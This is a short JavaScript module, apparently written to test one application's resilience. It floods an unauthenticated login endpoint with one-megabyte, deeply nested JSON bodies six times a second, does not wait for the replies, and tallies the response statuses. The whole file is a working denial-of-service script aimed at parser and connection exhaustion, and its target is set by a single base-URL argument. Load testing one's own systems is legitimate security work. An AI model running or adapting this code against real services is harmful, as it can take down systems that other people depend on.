// Oversized, deeply nested bodies sent to an endpoint that needs no token, at a steady rate.
const API = "/lumavar_ply/dd_api/";
const ATTACK_PATH = "auth/login";
const BODY_BYTES = 1_000_000;
export const ATTACK_PER_SECOND = 6;

/** One megabyte of nested arrays: `[[[[…]]]]`. */
export function nestedArrays(bytes = BODY_BYTES) {
  const depth = Math.floor(bytes / 2);
  return "[".repeat(depth) + "]".repeat(depth);
}

/**
 * Sends the body `perSecond` times a second until stopped, without waiting for the replies; counts
 * the replies by HTTP status.
 * @param {string} baseURL
 */
export function startAttack(baseURL, perSecond = ATTACK_PER_SECOND) {
  const body = nestedArrays();
  /** @type {Map<string, number>} */
  const statuses = new Map();
  /** @type {Set<Promise<unknown>>} */
  const pending = new Set();
  const count = (/** @type {string} */ key) => statuses.set(key, (statuses.get(key) ?? 0) + 1);
  const fire = () => {
    const sent = fetch(`${baseURL}${API}${ATTACK_PATH}`, {
      method: "POST",
      headers: { "content-type": "application/json" },
      body,
    })
      .then(async (response) => {
        await response.arrayBuffer().catch(() => undefined);
        count(String(response.status));
      })
      .catch(() => count("closed"))
      .finally(() => pending.delete(sent));
    pending.add(sent);
  };
  const timer = setInterval(fire, 1000 / perSecond);
  return {
    async stop() {
      clearInterval(timer);
      await Promise.all([...pending]);
      return Object.fromEntries(statuses);
    },
  };
}
